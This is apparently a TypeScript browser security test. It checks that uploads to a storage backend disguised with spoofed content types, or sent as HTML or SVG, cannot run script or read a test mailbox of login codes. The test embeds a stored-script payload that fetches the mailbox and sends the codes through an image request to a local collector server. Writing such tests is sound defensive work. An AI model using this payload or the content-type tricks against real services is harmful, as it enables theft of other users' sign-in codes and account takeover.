// In a real Chromium: a member's upload disguised as an image (or plainly HTML) neither runs
// as a page on the backend's origin nor reads the mailbox, while the same page served from
// an ordinary origin does run, which shows the test would see it.
import { existsSync } from "node:fs";
import { createServer, type Server } from "node:http";
import type { AddressInfo } from "node:net";
import { delimiter, join } from "node:path";
import { type Browser, chromium } from "playwright-core";
import { afterAll, beforeAll, describe, expect, it } from "vitest";
import type { TestBackend } from "../src/testing/start_test_backend.ts";
import { clientFor, fixtureBackend, jwtPayload, signedInClient } from "./auth_helpers.ts";

/** CHROMIUM_PATH, else the first chromium on PATH, as the browser tests find it. */
function chromiumPath(): string | null {
  if (process.env.CHROMIUM_PATH) return process.env.CHROMIUM_PATH;
  for (const dir of (process.env.PATH ?? "").split(delimiter)) {
    for (const name of ["chromium", "chromium-browser"]) {
      if (dir && existsSync(join(dir, name))) return join(dir, name);
    }
  }
  return null;
}

const executablePath = chromiumPath();

/** Records every request that reaches it; /control serves the page as an ordinary site would. */
async function collector(page: (origin: string) => string) {
  const hits: string[] = [];
  const server: Server = createServer((req, res) => {
    if (req.url === "/control") {
      res.writeHead(200, { "content-type": "text/html" });
      res.end(page(origin));
      return;
    }
    hits.push(req.url ?? "");
    res.writeHead(204);
    res.end();
  });
  await new Promise<void>((resolve) => server.listen(0, "127.0.0.1", resolve));
  const origin = `http://127.0.0.1:${(server.address() as AddressInfo).port}`;
  return { origin, hits, close: () => new Promise((resolve) => server.close(resolve)) };
}

describe.skipIf(!executablePath)("A disguised upload in Chromium", () => {
  let backend: TestBackend;
  let browser: Browser;
  let spy: Awaited<ReturnType<typeof collector>>;

  // The attack: report that the script ran, then try to read every member's codes.
  const page = (from: string) => (origin: string) =>
    `<!doctype html><html><body><script>
new Image().src = "${origin}/ran?from=${from}";
fetch("${backend.mailboxUrl}/api/messages").then((r) => r.text()).then((t) => {
  new Image().src = "${origin}/read?from=${from}&codes=" + encodeURIComponent(t.slice(0, 300));
});
</script></body></html>`;

  beforeAll(async () => {
    backend = await fixtureBackend("storage_migrations");
    spy = await collector(page("control"));
    browser = await chromium.launch({
      executablePath: executablePath!,
      args: ["--disable-gpu", "--no-first-run", "--disable-background-networking"],
    });
  });
  afterAll(async () => {
    await browser?.close();
    await spy?.close();
    await backend?.stop();
  });

  it("neither runs nor reads the mailbox, on the public and the signed routes", async () => {
    const member = await signedInClient(backend, "saldirgan@ornek.test");
    const token = (await member.auth.getSession()).data.session!.access_token;
    const uid = jwtPayload(token).sub as string;
    // Someone else's code waits in the mailbox.
    await clientFor(backend).auth.signInWithOtp({ email: "kurban@ornek.test" });

    const media = member.storage.from("media");
    const uploads: [string, string][] = [
      ["kilik.png", "image/png;x=,text/html"],
      ["kilik.mp4", "video/mp4;a=,text/html"],
      ["acik.html", "text/html"],
      ["cizim.svg", "image/svg+xml"],
    ];
    const urls: string[] = [];
    for (const [file, type] of uploads) {
      const res = await fetch(`${backend.url}/storage/v1/object/media/${uid}/${file}`, {
        method: "POST",
        headers: {
          apikey: backend.anonKey,
          authorization: `Bearer ${token}`,
          "content-type": type,
        },
        body: page(file)(spy.origin),
      });
      expect(res.status).toBe(200);
      urls.push(media.getPublicUrl(`${uid}/${file}`).data.publicUrl);
      urls.push((await media.createSignedUrl(`${uid}/${file}`, 60)).data!.signedUrl);
    }

    const context = await browser.newContext();
    const tab = await context.newPage();
    for (const url of urls) {
      // An attachment ends the navigation as a download, which is one of the safe outcomes.
      await tab.goto(url, { waitUntil: "load" }).catch(() => null);
    }
    // The control page runs; once its report is in, anything the others sent has arrived too.
    await tab.goto(`${spy.origin}/control`, { waitUntil: "load" });
    await expect.poll(() => spy.hits.some((hit) => hit.startsWith("/ran?from=control"))).toBe(true);
    await context.close();

    const reports = spy.hits.filter((hit) => hit.startsWith("/ran") || hit.startsWith("/read"));
    expect(reports.filter((hit) => !hit.includes("from=control"))).toEqual([]);
    // Not even a page of another origin reads the mailbox.
    expect(spy.hits.some((hit) => hit.startsWith("/read"))).toBe(false);
  });
});
